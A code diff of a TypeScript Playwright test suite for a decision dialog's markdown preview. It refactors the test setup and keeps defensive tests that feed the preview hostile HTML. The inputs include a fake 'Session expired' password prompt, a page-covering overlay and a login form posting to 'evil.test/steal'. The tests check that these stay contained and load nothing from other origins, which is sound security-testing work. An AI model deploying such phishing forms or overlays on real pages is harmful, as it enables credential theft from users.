@@ -1,25 +1,17 @@
-import type { Browser, Page } from 'playwright-core'
-import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest'
-import { fixtureDist, holdRequests, launchBrowser, openOnboardedPage, screenshot, startRuntime, type PageOptions, type Runtime } from './harness'
+import type { Page } from 'playwright-core'
+import { afterEach, describe, expect, it } from 'vitest'
+import { fixtureDist, holdRequests, openOnboardedPage, screenshot, type PageOptions, runtimeAndBrowserForFile } from './harness'
 
-let runtime: Runtime
-let browser: Browser
-beforeAll(async () => {
-  ;[runtime, browser] = await Promise.all([startRuntime({ dist: fixtureDist('decisions') }), launchBrowser()])
-})
-afterAll(async () => {
-  await browser?.close()
-  await runtime?.stop()
-})
+const files = runtimeAndBrowserForFile({ dist: fixtureDist('decisions') })
 afterEach(async () => {
-  await runtime.control('/__test/reset', {})
+  await files.runtime.control('/__test/reset', {})
 })
 
 const active = (page: Page) => page.evaluate(() => document.activeElement?.id ?? document.activeElement?.tagName ?? '')
 const modal = (page: Page) => page.getByTestId('decision-modal')
 
 async function openPage(options: PageOptions = {}) {
-  const page = await openOnboardedPage(browser, runtime.origin, '#/', options)
+  const page = await openOnboardedPage(files.browser, files.runtime.origin, '#/', options)
   await page.locator('#open-id').waitFor()
   return page
 }
@@ -74,7 +66,7 @@ describe('decision dialog', () => {
     await held.release()
     await modal(page).getByTestId('markdown-preview').waitFor()
     expect(await page.locator('#decision-dialog-heading').textContent()).toContain('out/D-0003-notes.md')
-    const limits = (await runtime.requests()).filter((r) => r.path === '/decisions').map((r) => r.query)
+    const limits = (await files.runtime.requests()).filter((r) => r.path === '/decisions').map((r) => r.query)
     expect(limits).toEqual(['limit=500'])
     await page.context().close()
   })
@@ -102,7 +94,7 @@ describe('decision dialog', () => {
       '<div style="position:fixed;inset:0;z-index:9999;background:red">covered</div>',
       '<p id="decision-dialog-heading">impostor</p>',
     ].join('\n\n')
-    await runtime.control('/__test/overrides', { method: 'GET', path: '/decisions/D-0001', status: 200, body: decision(hostile) })
+    await files.runtime.control('/__test/overrides', { method: 'GET', path: '/decisions/D-0001', status: 200, body: decision(hostile) })
     const page = await openPage()
     await open(page, 'id', 'D-0001')
     const preview = modal(page).getByTestId('markdown-preview')
@@ -120,12 +112,12 @@ describe('decision dialog', () => {
     const cover = await page.getByText('covered').boundingBox()
     expect(cover!.height).toBeLessThan(100)
     expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()
-    expect(page.url()).toContain(runtime.origin)
+    expect(page.url()).toContain(files.runtime.origin)
     await page.context().close()
   })
 
   it('keeps a hostile body inside its panel and loads nothing from another origin', async () => {
-    const other = `http://corvane.test:${runtime.port}`
+    const other = `http://corvane.test:${files.runtime.port}`
     const hostile = [
       '<dialog open><h2>Session expired</h2><p>Sign in again</p><form><input type="password"><button>Sign in</button></form></dialog>',
       `<audio autoplay src="${other}/a.mp3"></audio>`,
@@ -140,11 +132,11 @@ describe('decision dialog', () => {
       '<form action="https://evil.test/steal"><input name="password"><button>Log in</button></form>',
       '<details open><summary>more</summary>hidden until asked</details>',
     ].join('\n\n')
-    await runtime.control('/__test/overrides', { method: 'GET', path: '/decisions/D-0001', status: 200, body: decision(hostile) })
+    await files.runtime.control('/__test/overrides', { method: 'GET', path: '/decisions/D-0001', status: 200, body: decision(hostile) })
     const page = await openPage()
     const elsewhere: string[] = []
     page.on('request', (r) => {
-      if (!r.url().startsWith(runtime.origin)) elsewhere.push(r.url())
+      if (!r.url().startsWith(files.runtime.origin)) elsewhere.push(r.url())
     })
     const before = await page.evaluate(() => [...document.body.children].map((el) => el.tagName + '#' + el.id))
     await open(page, 'id', 'D-0001')
@@ -177,7 +169,7 @@ describe('decision dialog', () => {
   })
 
   it('shows 5,000 nested quotes as plain text under the reason', async () => {
-    await runtime.control('/__test/overrides', {
+    await files.runtime.control('/__test/overrides', {
       method: 'GET',
       path: '/decisions/D-0001',
       status: 200,
